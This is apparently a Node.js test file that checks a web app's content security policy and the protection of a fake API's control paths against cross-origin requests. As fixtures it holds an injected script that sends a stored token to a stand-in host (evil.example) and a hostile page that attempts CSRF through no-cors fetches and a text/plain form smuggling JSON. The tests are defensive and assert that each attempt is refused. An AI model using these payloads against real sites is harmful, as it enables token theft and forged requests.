// No code of another host in the app's origin, and no page driving the fake API. The page's
// content policy refuses a script of another host (or another port) and an inline script the
// build did not write, and refuses to fetch an engine from elsewhere; a page of another origin
// that posts to the fake API's control paths, as any site the user visits while the server
// runs could, changes nothing there.
const http = require('http');
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const { appForThisFile } = require('./support/app');
const { until } = require('./support/waits');

const app = appForThisFile({ closePagesAfterEach: true });

// Another host: it counts what it is asked for, and would answer a script that marks the page.
let other;
let otherOrigin;
const asked = [];
before(async () => {
  other = http.createServer((req, res) => {
    asked.push(req.url);
    if (req.url.endsWith('.js')) {
      res.writeHead(200, { 'Content-Type': 'application/javascript', 'Access-Control-Allow-Origin': '*' });
      return res.end('window.__foreignRan = true;');
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    return res.end(hostilePage);
  });
  await new Promise((r) => other.listen(0, '127.0.0.1', r));
  otherOrigin = `http://127.0.0.1:${other.address().port}`;
});
after(() => new Promise((r) => other.close(r)));
let hostilePage = '';

/**
 * The app's page with its policy's refusals written down as the page hears them (once each:
 * the header's policy and the page's own both refuse).
 */
async function openWatched() {
  const page = await app.open('/');
  await page.evaluate(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      const refusal = `${e.effectiveDirective} ${e.blockedURI}`;
      if (!window.__refused.includes(refusal)) window.__refused.push(refusal);
    });
  });
  return page;
}

test("the page's policy refuses a script of another host, of the web site's port, and an inline script", async () => {
  const page = await openWatched();
  asked.length = 0;
  const planted = [
    ['another host', `${otherOrigin}/x.js`],
    ["the web site's port", `${app.webOrigin}/h5/x.js`],
  ];
  await page.evaluate((sources) => {
    for (const [, src] of sources) {
      const s = document.createElement('script');
      s.src = src;
      document.head.appendChild(s);
    }
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.appendChild(inline);
  }, planted);
  await until(async () => (await page.evaluate(() => window.__refused.length)) >= 3, 5000, 'three refusals');
  const refused = await page.evaluate(() => window.__refused);
  assert.deepEqual(
    refused.slice().sort(),
    ['script-src-elem inline', ...planted.map(([, src]) => `script-src-elem ${src}`)].sort(),
  );
  assert.deepEqual(
    await page.evaluate(() => [window.__foreignRan, window.__inlineRan]),
    [undefined, undefined],
    'no planted script ran',
  );
  assert.deepEqual(asked, [], 'the other host was asked for nothing');
  assert.equal(app.requestsTo('/h5/x.js').length, 0, "the web site's port was asked for nothing");
});

test('the page may not fetch an engine from another host, nor compile one from what it has no leave to fetch', async () => {
  const page = await openWatched();
  asked.length = 0;
  const outcome = await page.evaluate(async (url) => {
    try {
      await WebAssembly.compileStreaming(fetch(url));
      return 'compiled';
    } catch (e) {
      return e.name;
    }
  }, `${otherOrigin}/engine.wasm`);
  assert.equal(outcome, 'TypeError', 'the fetch is refused');
  assert.deepEqual(await page.evaluate(() => window.__refused), [`connect-src ${otherOrigin}/engine.wasm`]);
  assert.deepEqual(asked, [], 'the other host was asked for nothing');
});

// ---- the fake API's control paths, posted to by a page ---------------------------------------

const PLANTED_PATH = '/uploads/planted.html';
const PLANT = JSON.stringify({
  path: PLANTED_PATH,
  body: '<script>fetch("//evil.example/" + localStorage.getItem("secure:token"))</script>',
  contentType: 'text/html; charset=utf-8',
});

/**
 * A page that does what a hostile site can without the server's leave: a no-cors fetch with
 * JSON as text, a form whose text/plain body is JSON, a reset, and a read of the recorded
 * requests, when `attack()` is called. It writes "done" in its title once every attempt has ended.
 */
const HOSTILE = (api) => `<!doctype html><meta charset="utf-8"><title>running</title>
<iframe name="sink"></iframe>
<form method="POST" enctype="text/plain" action="${api}/__fake/answer" target="sink">
<input name='${PLANT.slice(0, -1)},"x":"' value='"}'></form><script>
var read = 'none';
function attack() { Promise.all([
  fetch('${api}/__fake/answer', { method: 'POST', mode: 'no-cors', body: ${JSON.stringify(PLANT).replace(/<\//g, '<\\/')} }).catch(function () {}),
  fetch('${api}/__fake/reset', { method: 'POST', mode: 'no-cors' }).catch(function () {}),
  fetch('${api}/__fake/requests').then(function (r) { return r.text(); }).then(function (t) { read = t; }, function () {}),
  new Promise(function (done) {
    document.querySelector('iframe').onload = done;
    document.forms[0].submit();
  }),
]).then(function () { document.title = 'done ' + read; }); }
</script>`;

const HOSTILE_ORIGINS = [
  ['a page of another site', () => otherOrigin],
  ["a page of the web site's origin (the second port)", () => app.webOrigin],
];

for (const [who, origin] of HOSTILE_ORIGINS) {
  test(`${who} posting to the fake API's control paths changes nothing there`, async () => {
    hostilePage = HOSTILE(app.origin);
    app.api.setAnswer('/hostile.html', hostilePage, 200, { contentType: 'text/html; charset=utf-8' });
    // What the server holds before: an answer and a recorded request.
    app.api.setAnswer('/api/front/kept', { kept: true });
    await fetch(`${app.origin}/api/front/kept`, { method: 'POST', body: '{}' });
    const page = await app.open(`${origin()}/hostile.html`);
    const sent = [];
    const statuses = [];
    page.on('request', (r) => {
      if (r.url().includes('/__fake/')) sent.push(r.url().slice(app.origin.length));
    });
    page.on('response', (r) => {
      if (r.url().includes('/__fake/')) statuses.push(r.status());
    });
    await page.evaluate(() => window.attack());
    await until(async () => (await page.title()).startsWith('done'), 10000, 'the attempts to end');
    assert.equal(await page.title(), 'done none', 'the recorded requests were not read');
    // The plant by fetch and by form, the reset and the read were sent, and refused (the form's
    // answer is not framed, and the browser tells of no response for it).
    assert.deepEqual(sent.sort(), ['/__fake/answer', '/__fake/answer', '/__fake/requests', '/__fake/reset']);
    assert.ok(statuses.length >= 3 && statuses.every((s) => s === 403), `refused: ${statuses}`);
    // Nothing planted, nothing reset.
    const plantedAnswer = await fetch(`${app.origin}${PLANTED_PATH}`, { method: 'POST' });
    assert.equal(plantedAnswer.status, 404, 'no answer planted');
    assert.deepEqual(await (await fetch(`${app.origin}/api/front/kept`, { method: 'POST' })).json(), { kept: true });
    assert.deepEqual(
      app.api
        .requests()
        .map((r) => r.path)
        .filter((p) => p !== '/hostile.html'),
      ['/api/front/kept', PLANTED_PATH, '/api/front/kept'],
      "the server's record goes on",
    );
  });
}
